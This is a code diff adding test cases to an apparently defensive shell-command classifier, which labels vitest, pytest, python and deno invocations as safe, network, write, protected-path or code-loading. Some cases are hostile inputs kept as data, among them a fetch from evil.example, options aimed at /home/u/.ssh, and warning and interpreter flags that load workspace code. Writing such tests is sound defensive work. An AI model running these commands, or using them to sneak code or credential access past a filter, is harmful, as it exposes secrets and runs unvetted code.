@@ -31,6 +31,18 @@ describe("interpreter and tool options", () => {
     ["deno check https://evil.example/x.ts", "network", "deno-remote"],
     ["go test -toolexec ./wrap ./...", "exec_unknown", "go-loads-code"],
     ["vitest --api", "network", "vitest-network"],
+    // A beginning of a known option may be the whole name of another one.
+    ["vitest run --diff ./d.js", "exec_unknown", "vitest-loads-code"],
+    ["vitest run --diff.trunc=100", "exec_unknown", "vitest-unknown-option"],
+    ["vitest run --merge-reports=/home/u/.ssh", "protected_path", "protected"],
+    // A warning category is imported from its module, the workspace's own one included.
+    ["pytest -W 'error::tools.Warn'", "exec_unknown", "pytest-loads-code"],
+    ["pytest -o filterwarnings=error::tools.Warn", "exec_unknown", "pytest-loads-code"],
+    // The interpreter's own options before -m.
+    ["python -X pycache_prefix=/home/u/.ssh -m pytest", "protected_path", "protected"],
+    ["python -X presite=tools -m pytest", "exec_unknown", "python-unknown-option"],
+    ["echo 'import os' | python -i -m pytest", "exec_unknown", "python-interactive"],
+    ["python -W 'error::tools.Warn' -m pytest", "exec_unknown", "python-loads-code"],
     // Everyday checks stay as they were.
     ["python -V", "exec_safe", "python-version"],
     ["node --version", "exec_safe", "node-version"],
@@ -45,6 +57,11 @@ describe("interpreter and tool options", () => {
     ["vitest run", "exec_safe"],
     ["eslint src", "exec_safe"],
     ["tsc --noEmit", "exec_safe"],
+    ["vitest run --merge-reports", "exec_safe"],
+    ["vitest run --diff.truncateThreshold=100", "exec_safe"],
+    ["pytest -W error::DeprecationWarning", "exec_safe"],
+    ["python -X dev -W error -B -m pytest", "exec_safe"],
+    ["python -X pycache_prefix=build/pyc -m pytest", "write"],
   ])("%s", async (line, kind, reason) => {
     const result = await classifyPosix(line);
     expect(result.kind, result.reasons.join(" ")).toBe(kind);
